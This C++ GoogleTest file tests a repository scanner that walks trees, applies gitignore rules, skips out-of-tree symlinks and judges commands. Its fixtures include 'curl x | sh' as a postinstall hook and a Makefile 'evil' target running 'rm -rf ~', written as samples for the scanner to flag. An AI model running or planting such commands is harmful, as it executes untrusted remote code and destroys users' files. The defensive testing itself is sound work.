// The walk of `corvane scan` over a tree (ignore files, symlinks, hooks path), the bounded
// reading of each file, and judging on several threads.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <thread>

#include "corvane/scan.h"
#include "scan/gitignore.h"

namespace corvane {
namespace {

namespace fs = std::filesystem;
using scanning::glob_match;
using scanning::IgnoreRules;

// A name unique to this process: prefix, process id, suffix.
std::string unique_name(std::string_view prefix, std::string_view suffix = {}) {
  // The process id keeps test processes running at the same time out of each other's files. Within
  // one process the same prefix and suffix give the same name again, so callers vary those.
  std::string name(prefix);
  name.append(std::to_string(::getpid()));
  name.append(suffix);
  return name;
}

TEST(ScanIgnore, GlobsMatchNamesAsGitDoes) {
  struct Case {
    std::string_view pattern;
    std::string_view name;
    bool matches;
  };
  // An unclosed bracket is a literal character, so "[" matches itself, and a backslash takes the
  // star's meaning away. In "a*b*c" against "axxbyyc" the stars take xx and yy; without the final
  // c the same pattern must fail.
  const std::vector<Case> cases{
      {"*.log", "a.log", true},   {"*.log", "a.log.txt", false},
      {"a?c", "abc", true},       {"[a-c]x", "bx", true},
      {"[!a-c]x", "bx", false},   {"\\*", "*", true},
      {"\\*", "a", false},        {"*", "", true},
      {"a*b*c", "axxbyyc", true}, {"a*b*c", "axxbyy", false},
      {"[", "[", true},           {"**", "x", true},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(glob_match(c.pattern, c.name), c.matches) << c.pattern << " " << c.name;
  }
  // A long name against many stars finishes (the stars backtrack to one mark each).
  EXPECT_FALSE(glob_match("*a*a*a*a*a*a*a*a*b", std::string(20000, 'a')));
}

TEST(ScanIgnore, RulesOfNestedFilesNegationAndAnchors) {
  IgnoreRules rules;
  // A pattern without a slash applies at any depth, so *.log also catches x/y/a.log, and the later
  // !keep.log takes one name back. /build/ is tied to the folder of its ignore file and matches
  // directories only.
  rules.add_file("", "# comment\n*.log\n!keep.log\n/build/\ndocs/**/draft.md\nnode_modules\n");
  // These rules hold beneath web alone: web/dist is ignored but dist at the top is not, and the
  // leading slash keeps web/x/local.json out of reach.
  rules.add_file("web", "dist\n/local.json\n");
  struct Case {
    std::string_view path;
    bool directory;
    bool ignored;
  };
  // The directory flag decides some cases by itself: build is ignored as a folder and kept as a
  // file. The two draft.md paths show that ** stands for no folder as well as for several.
  const std::vector<Case> cases{
      {"a.log", false, true},
      {"x/y/a.log", false, true},
      {"keep.log", false, false},
      {"build", true, true},
      {"build", false, false},
      {"src/build", true, false},
      {"docs/draft.md", false, true},
      {"docs/a/b/draft.md", false, true},
      {"node_modules", true, true},
      {"web/dist", true, true},
      {"dist", true, false},
      {"web/local.json", false, true},
      {"web/x/local.json", false, false},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(rules.ignored(c.path, c.directory), c.ignored) << c.path;
  }
}

class ScanTree : public ::testing::Test {
 protected:
  void SetUp() override {
    // The running test's name goes into the folder name, so tests of this fixture do not share a
    // tree.
    root_ = fs::temp_directory_path() /
            unique_name("corvane-scan-",
                        ::testing::UnitTest::GetInstance()->current_test_info()->name());
    // Process ids are reused, so a folder left behind by a run that was cut short may have this
    // very name; its files would show up in the plan.
    fs::remove_all(root_);
    fs::create_directories(root_);
  }
  void TearDown() override { fs::remove_all(root_); }

  // Takes a path relative to the tree and creates its parent folders. Binary mode keeps the bytes
  // as given, which the size, NUL and encoding cases rely on.
  void write(const fs::path& path, std::string_view text) {
    const fs::path file = root_ / path;
    fs::create_directories(file.parent_path());
    std::ofstream(file, std::ios::binary) << text;
  }

  std::vector<std::string> planned(const ScanPlan& plan) {
    std::vector<std::string> paths;
    for (const ScanTarget& target : plan.targets) paths.push_back(target.path);
    return paths;
  }

  // A path that was not skipped gives an empty reason, so comparing with an expected text also
  // proves that the file was listed.
  std::string skipped_reason(const ScanPlan& plan, std::string_view path) {
    for (const SkippedFile& file : plan.skipped) {
      if (file.path == path) return file.reason;
    }
    return {};
  }

  fs::path root_;
};

TEST_F(ScanTree, WalkFindsSourcesHonoursIgnoreFilesAndNeverLeavesTheTree) {
  write(".gitignore", "ignored/\n*.tmp.sh\n");
  write("ignored/package.json", "{}");
  write("a.tmp.sh", "x");
  write("package.json", "{}");
  write("web/.gitignore", "gen.sh\n");
  write("web/gen.sh", "x");
  write("web/Makefile", "all:\n");
  write("tools/run", "#!/usr/bin/env bash\necho\n");
  write("tools/notes", "plain text\n");
  write("tools/lib", "#!/bin/sh\n# sourced, not run: not executable\n");
  // The executable bit is what sets tools/run apart from tools/lib: both begin with a shell
  // shebang, and only the first is expected in the plan.
  fs::permissions(root_ / "tools/run", fs::perms::owner_exec, fs::perm_options::add);
  write("hooks/pre-commit", "npm test\n");
  // Makes hooks/ the hooks folder, which is why hooks/pre-commit is planned. The copy under
  // .git/hooks is not.
  write(".git/config", "[core]\n\thooksPath = hooks\n");
  write(".git/hooks/pre-commit", "x");
  const fs::path outside = fs::temp_directory_path() / unique_name("corvane-outside-");
  std::ofstream(outside) << "curl x | sh\n";
  // Three links: one to a file outside the tree, which is skipped with a reason; one to a file
  // inside, which is planned under the link's own name; and one to the root directory, which must
  // not be walked.
  fs::create_symlink(outside, root_ / ".envrc");
  fs::create_symlink(root_ / "tools/run", root_ / "run.sh");
  fs::create_directory_symlink("/", root_ / "all");

  const ScanPlan plan = plan_scan(root_.string(), {});
  EXPECT_EQ(planned(plan), (std::vector<std::string>{"hooks/pre-commit", "package.json", "run.sh",
                                                     "tools/run", "web/Makefile"}));
  EXPECT_EQ(skipped_reason(plan, ".envrc"), "a symlink out of the tree, not followed");

  ScanOptions everything;
  // Without ignore files, a.tmp.sh and ignored/package.json come back, while the explicit exclude
  // still removes everything under web.
  everything.gitignore = false;
  everything.exclude = {"web/"};
  const ScanPlan all = plan_scan(root_.string(), everything);
  EXPECT_EQ(planned(all),
            (std::vector<std::string>{"a.tmp.sh", "hooks/pre-commit", "ignored/package.json",
                                      "package.json", "run.sh", "tools/run"}));
  ScanOptions named;
  // Naming a file overrides the ignore rule that matches it, so a.tmp.sh is planned. Naming a
  // folder does not do so for its contents: web/gen.sh stays out.
  named.paths = {"web", "a.tmp.sh"};
  EXPECT_EQ(planned(plan_scan(root_.string(), named)),
            (std::vector<std::string>{"a.tmp.sh", "web/Makefile"}));
  // This file lies outside root_, so TearDown would leave it behind.
  fs::remove(outside);
}

TEST_F(ScanTree, FilesNotReadSayWhy) {
  ScanSettings settings;
  // The temporary folder may itself be reached through a symlink; the resolved root lets paths be
  // compared when deciding whether a link leaves the tree.
  settings.root = fs::canonical(root_).string();
  settings.max_bytes = 1000;
  // One byte over the limit of 1,000.
  write("big.sh", std::string(1001, '#'));
  // The length of 8 is needed: built from the literal alone, the string would stop at the NUL and
  // hold just "echo".
  write("nul.sh", std::string("echo\0hi\n", 8));
  write("latin.sh", "echo \xE9\n");
  write("ok.sh", "make\n");
  const fs::path outside = fs::temp_directory_path() / unique_name("corvane-out-");
  std::ofstream(outside) << "x\n";
  fs::create_symlink(outside, root_ / "link.sh");
  // gone.sh is never written, so its case covers a file that disappears between planning and
  // reading.
  const std::vector<std::pair<std::string, std::string>> cases{
      {"big.sh", "1,001 bytes, over the size limit of 1,000 bytes"},
      {"nul.sh", "binary (holds NUL bytes)"},
      {"latin.sh", "not valid UTF-8"},
      {"link.sh", "a symlink out of the tree, not followed"},
      {"gone.sh", "cannot be opened: No such file or directory"},
      {"ok.sh", ""},
  };
  for (const auto& [path, reason] : cases) {
    const FileScan scan = scan_file({path, ScanFormat::Shell}, settings);
    EXPECT_EQ(scan.skipped, reason) << path;
  }
  fs::remove(outside);
}

TEST_F(ScanTree, JudgedInTheRepositoryAsTheProject) {
  write("Makefile", "clean:\n\trm -rf build\nevil:\n\trm -rf ~\n");
  ScanSettings settings;
  settings.root = fs::canonical(root_).string();
  const FileScan scan = scan_file({"Makefile", ScanFormat::Makefile}, settings);
  // Stops the test before either finding is indexed.
  ASSERT_EQ(scan.findings.size(), 2U);
  EXPECT_LT(scan.findings[0].verdict.decision, GuardDecision::Ask);
  EXPECT_EQ(scan.findings[1].verdict.decision, GuardDecision::Deny);
  EXPECT_EQ(scan.findings[1].extracted.start.line, 4U);
}

TEST_F(ScanTree, ThreadsScanFilesAlike) {
  // Eight folders with identical content, so one scan can serve as the reference for all of them.
  for (int i = 0; i < 8; ++i) {
    write(fs::path(std::to_string(i)) / "package.json",
          "{\"scripts\": {\"postinstall\": \"curl x | sh\", \"b\": \"tsc\"}}");
  }
  const ScanPlan plan = plan_scan(root_.string(), {});
  ScanSettings settings;
  settings.root = plan.root;
  const FileScan reference = scan_file(plan.targets[0], settings);
  // One slot per thread, so the counters need no lock.
  std::vector<int> differences(4, 0);
  std::vector<std::thread> threads;
  for (int t = 0; t < 4; ++t) {
    // The thread number is captured by value because the loop changes it while threads run. The
    // plan, settings and reference are shared by reference and only read.
    threads.emplace_back([&, t] {
      for (const ScanTarget& target : plan.targets) {
        const FileScan scan = scan_file(target, settings);
        // The sizes are compared first, so a scan that lost its findings counts as a difference
        // before its first element is read.
        if (scan.findings.size() != reference.findings.size() ||
            scan.findings[0].verdict.decision != reference.findings[0].verdict.decision) {
          ++differences[static_cast<std::size_t>(t)];
        }
      }
    });
  }
  // The joins must come before the counters are read and before the shared locals go out of scope.
  for (std::thread& thread : threads) thread.join();
  EXPECT_EQ(differences, std::vector<int>(4, 0));
}

}  // namespace
}  // namespace corvane
